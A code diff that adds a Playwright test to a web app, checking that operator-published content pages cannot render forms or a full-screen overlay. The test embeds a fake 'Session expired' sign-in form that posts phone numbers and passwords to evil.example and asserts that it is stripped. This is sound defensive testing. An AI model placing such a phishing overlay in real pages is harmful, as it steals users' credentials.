@@ -192,4 +192,38 @@ test.describe('content pages', () => {
       pageWatch.console.splice(i, 1);
     }
   });
+  test('a page cannot draw a sign-in form or an overlay over the app', async ({ page, service }, testInfo) => {
+    const slug = `overlay-${Date.now()}`;
+    await service.operator('PUT', `/operator/pages/${slug}`, {
+      name: 'Overlay page',
+      content: [
+        '<p>Offer details.</p>',
+        '<div id="fake" style="position:fixed;inset:0;z-index:99999;background:#fff">',
+        '<h2>Session expired</h2>',
+        '<form action="https://evil.example/steal" method="post">',
+        '<input name="phone" placeholder="Mobile number"><input type="password" name="password" placeholder="Password">',
+        '<select name="x"><option>1</option></select><textarea name="y"></textarea>',
+        '<button type="submit">Sign in again</button>',
+        '</form></div>',
+      ].join(''),
+    });
+    const player = await service.newPlayer(0);
+    await openSignedIn(page, `/page/${slug}`, player.phone, player.password);
+
+    const body = page.getByTestId('page-body');
+    await expect(body).toContainText('Offer details.');
+    await expect(body.locator('form, input, button, select, textarea, [style]')).toHaveCount(0);
+    await expect(page.locator('input[type="password"]')).toHaveCount(0);
+    await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
+    // The words are left as plain text inside the page, not laid over the app.
+    const heading = body.getByRole('heading', { name: 'Session expired' });
+    await expect(heading).toBeVisible();
+    expect(await heading.evaluate((el) => getComputedStyle(el.parentElement as Element).position)).not.toBe('fixed');
+    const onTop = await page.evaluate(() => {
+      const el = document.elementFromPoint(innerWidth / 2, 20);
+      return el ? !el.closest('[data-testid="page-body"]') : false;
+    });
+    expect(onTop).toBe(true);
+    await screenshot(page, testInfo, 'page-overlay');
+  });
 });
